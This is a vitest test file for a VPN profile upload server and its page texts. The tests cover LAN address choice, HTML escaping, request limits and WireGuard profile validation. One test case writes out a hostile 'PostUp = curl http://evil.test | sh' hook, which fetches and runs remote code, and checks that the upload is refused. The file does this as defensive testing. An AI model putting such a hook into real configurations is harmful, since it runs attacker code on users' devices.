import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { createInProcessPlatform, type InProcessPlatform } from '../../test/platform/in-process.ts';
import { createTestStore, type TestStore } from '../../test/support/test-store.ts';
import { setCurrentLanguage } from '../core/languages.ts';
import type { NetInterface } from '../platform/local-server/index.ts';
import {
  escapeHtml,
  findLanAddress,
  makeTokenPath,
  vpnUploadFormHtml,
  vpnUploadPageHtml,
  vpnUploadResultHtml,
} from './vpn-upload-page.ts';
import { vpnControllerOf } from './vpn-instance.ts';
import { startVpnUploadServer, type VpnUploadServer } from './vpn-upload-server.ts';

const nic = (name: string, address: string, family: 'IPv4' | 'IPv6' = 'IPv4'): NetInterface => ({
  name,
  address,
  family,
  netmask: '255.255.255.0',
  internal: false,
});

describe('findLanAddress', () => {
  it.each([
    ['a wired address before another private one', [nic('docker0', '172.17.0.1'), nic('eth0', '192.168.1.20')], '192.168.1.20'],
    ['wireless like wired', [nic('br0', '10.0.0.2'), nic('wlan0', '10.1.0.7')], '10.1.0.7'],
    ['172.16–31 only', [nic('eth0', '172.32.0.1'), nic('eth1', '172.31.9.9')], '172.31.9.9'],
    ['never the VPN tunnel', [nic('tun0', '10.8.0.2'), nic('enp3s0', '192.168.0.5')], '192.168.0.5'],
    ['none on a public or IPv6 address only', [nic('eth0', '203.0.113.4'), nic('eth0', 'fd00::1', 'IPv6')], undefined],
  ])('takes %s', (_case, interfaces, expected) => {
    expect(findLanAddress(interfaces)).toBe(expected);
  });
});

describe('the upload page texts', () => {
  afterEach(() => setCurrentLanguage('ar'));

  it('makes a new 24-digit lower-case hex path from 12 random bytes', () => {
    expect(makeTokenPath(() => Uint8Array.from({ length: 12 }, (_, i) => i * 21))).toBe('/00152a3f54697e93a8bdd2e7');
  });

  it('writes the page right to left in Arabic and left to right in English, with every text escaped', () => {
    expect(vpnUploadPageHtml('<p>x</p>')).toMatch(/^<!DOCTYPE html><html dir="rtl">.*<title>Moravine VPN<\/title>.*<main><p>x<\/p><\/main>/);
    setCurrentLanguage('en');
    expect(vpnUploadPageHtml('')).toContain('<html dir="ltr">');
    expect(escapeHtml(`<a href="x">'&/`)).toBe('&lt;a href=&quot;x&quot;&gt;&#39;&amp;&#47;');
    const form = vpnUploadFormHtml();
    expect(form).toContain('name="config"');
    expect(form).toContain('maxlength="40"');
    expect(form.match(/rel="noopener noreferrer"/g)).toHaveLength(3);
    expect(vpnUploadResultHtml(false)).not.toContain('هذا مو ملف');
  });
});

const PROFILE = [
  '[Interface]',
  'PrivateKey = YEASlI4llA4GRRIF2F9YJLCOHgQzQ6h4Gm5krs8JdUw=',
  'Address = 10.66.0.2/32',
  '[Peer]',
  'PublicKey = f2W4zZkUAOscTNXAOMboV6Q8SdqqEmdYc4lBpcc4Gm4=',
  'Endpoint = 198.51.100.1:51820',
  'AllowedIPs = 0.0.0.0/0',
].join('\n');

describe('the upload server', () => {
  let platform: InProcessPlatform;
  let server: VpnUploadServer | undefined;
  const uploads: [string, string][] = [];
  let answer: boolean | Error = true;

  beforeAll(async () => {
    platform = await createInProcessPlatform();
    // Tests serve on 127.0.0.1: the box's own address choice is `findLanAddress`, tested above.
    server = await startVpnUploadServer(
      platform.platform.localServer,
      (n) => new Uint8Array(n).fill(0xab),
      {
        formPage: 'FORM',
        resultPage: (accepted) => (accepted ? 'ACCEPTED' : 'REFUSED'),
        upload: async (name, config) => {
          uploads.push([name, config]);
          if (answer instanceof Error) throw answer;
          return answer;
        },
      },
      async () => '127.0.0.1',
    );
  });
  afterAll(async () => {
    server?.stop();
    await platform.close();
  });
  afterEach(() => {
    uploads.length = 0;
    answer = true;
  });

  const at = (path = ''): string => `${server!.url}${path}`;
  const post = (body: string | Uint8Array, path = ''): Promise<Response> =>
    fetch(at(path), { method: 'POST', headers: { 'content-type': 'application/x-www-form-urlencoded' }, body: typeof body === 'string' ? body : new Blob([new Uint8Array(body)]) });

  it('listens on the chosen address under its token path and serves the form there only', async () => {
    expect(server!.url).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/(ab){12}$/);
    const page = await fetch(at());
    expect([page.status, page.headers.get('cache-control'), page.headers.get('content-type'), await page.text()]).toEqual([
      200,
      'no-store',
      'text/html; charset=utf-8',
      'FORM',
    ]);
    const origin = new URL(server!.url).origin;
    expect((await fetch(`${origin}/`)).status).toBe(404);
    expect((await fetch(`${at()}?x=1`)).status).toBe(200);
    expect((await fetch(`${at()}x`)).status).toBe(404);
    expect((await fetch(at(), { method: 'PUT', body: 'x' })).status).toBe(405);
  });

  it('takes a posted form, with "+" as a space and a missing field as empty text', async () => {
    const ok = await post(`name=My+home&config=${encodeURIComponent(PROFILE)}`);
    expect([ok.status, await ok.text()]).toEqual([200, 'ACCEPTED']);
    answer = false;
    const refused = await post('config=%5BInterface%5D');
    expect([refused.status, await refused.text()]).toEqual([400, 'REFUSED']);
    expect(uploads).toEqual([
      ['My home', PROFILE],
      ['', '[Interface]'],
    ]);
  });

  it.each([
    ['a body over 64 KiB', `config=${'x'.repeat(70_000)}`],
    ['a body that is not UTF-8', Uint8Array.of(0x63, 0x3d, 0xff, 0xfe)],
  ])('answers %s with an empty 400 and stores nothing', async (_case, body) => {
    const res = await post(body);
    expect([res.status, res.headers.get('cache-control'), await res.text()]).toEqual([400, 'no-store', '']);
    expect(uploads).toEqual([]);
  });

  it('answers an upload that fails while being handled with an empty 400', async () => {
    answer = new Error('the tunnel service failed');
    const res = await post('config=x');
    expect([res.status, await res.text()]).toEqual([400, '']);
  });
});

describe('an upload handed to the VPN profiles', () => {
  let store: TestStore;
  let server: VpnUploadServer | undefined;

  beforeAll(async () => {
    store = await createTestStore();
    const controller = vpnControllerOf(store.store);
    server = await startVpnUploadServer(
      store.store.platform.localServer,
      (n) => new Uint8Array(n).fill(7),
      {
        formPage: vpnUploadPageHtml(vpnUploadFormHtml()),
        resultPage: (accepted) => vpnUploadPageHtml(vpnUploadResultHtml(accepted)),
        upload: (name, config) => controller.addUploadedVpnProfile(name, config),
      },
      async () => '127.0.0.1',
    );
  });
  afterAll(async () => {
    server?.stop();
    await store.close();
  });

  const send = async (fields: Record<string, string>): Promise<[number, string]> => {
    const res = await fetch(server!.url, { method: 'POST', body: new URLSearchParams(fields) });
    return [res.status, /<h1>(.*)<\/h1>/.exec(await res.text())?.[1] ?? ''];
  };

  it.each([
    ['a profile with a hook key', PROFILE.replace('AllowedIPs', 'PostUp = curl http://evil.test | sh\nAllowedIPs')],
    ['a profile with a key the tunnel cannot read', PROFILE.replace('f2W4zZkUAOscTNXAOMboV6Q8SdqqEmdYc4lBpcc4Gm4=', 'broken')],
    ['a profile without a peer', PROFILE.slice(0, PROFILE.indexOf('[Peer]'))],
  ])('refuses %s with the refusal page and stores nothing', async (_case, config) => {
    expect(await send({ name: 'x', config })).toEqual([400, 'هذا مو ملف WireGuard صحيح']);
    expect(vpnControllerOf(store.store).profiles).toEqual([]);
  });

  it('stores a good profile without a name as "VPN 1" and selects it', async () => {
    expect(await send({ name: '  ', config: PROFILE })).toEqual([200, 'وصل الملف للتلفزيون']);
    const controller = vpnControllerOf(store.store);
    expect(controller.profiles.map((p) => p.name)).toEqual(['VPN 1']);
    expect(controller.selected).toBe(0);
  });
});
